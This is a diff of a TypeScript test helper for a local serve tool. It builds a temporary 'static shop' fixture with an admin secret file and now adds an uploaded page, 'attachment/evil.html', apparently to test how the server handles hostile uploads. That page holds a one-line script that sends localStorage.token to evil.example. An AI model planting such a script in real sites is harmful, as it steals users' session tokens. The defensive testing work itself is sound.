@@ -8,10 +8,13 @@ import net, { type AddressInfo } from 'node:net'
 import { mkdirSync, mkdtempSync, readFileSync, statSync, writeFileSync } from 'node:fs'
 import { tmpdir } from 'node:os'
 import { join, normalize } from 'node:path'
-import { serve, type ServerType } from '@hono/node-server'
-import { createServeApp, type ServeOptions } from './app.ts'
+import type { ServeOptions } from './app.ts'
+import { createServeServer } from './listen.ts'
 
 export const SECRET = 'the-admin-secret'
+
+/** A page a member uploaded, kept by the static shop at `attachment/evil.html`. */
+export const UPLOADED_PAGE = '<script>fetch("https://evil.example/?t=" + localStorage.token)</script>'
 
 export interface ShopRequest {
   url: string
@@ -33,6 +36,7 @@ export async function staticShop(): Promise<StaticShop> {
   writeFileSync(join(dir, 'admin', 'secret.txt'), SECRET)
   writeFileSync(join(dir, 'app', 'index.php'), '{"error":0}')
   writeFileSync(join(dir, 'attachment', 'images', '头像.png'), 'PNG')
+  writeFileSync(join(dir, 'attachment', 'evil.html'), UPLOADED_PAGE)
   const seen: ShopRequest[] = []
   const waiting: { bytes: number; done: () => void }[] = []
   const server = http.createServer((req, res) => {
@@ -95,15 +99,13 @@ export interface Listening {
 }
 
 export async function listen(options: ServeOptions): Promise<Listening> {
-  const app = createServeApp(options)
-  const server: ServerType = await new Promise((resolve) => {
-    const s = serve({ fetch: app.fetch, hostname: '127.0.0.1', port: 0 }, () => resolve(s))
-  })
+  const server = createServeServer(options)
+  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', () => resolve()))
   return {
     port: (server.address() as AddressInfo).port,
     close: () => new Promise((r) => {
       server.close(() => r())
-      ;(server as http.Server).closeAllConnections?.()
+      server.closeAllConnections()
     }),
   }
 }
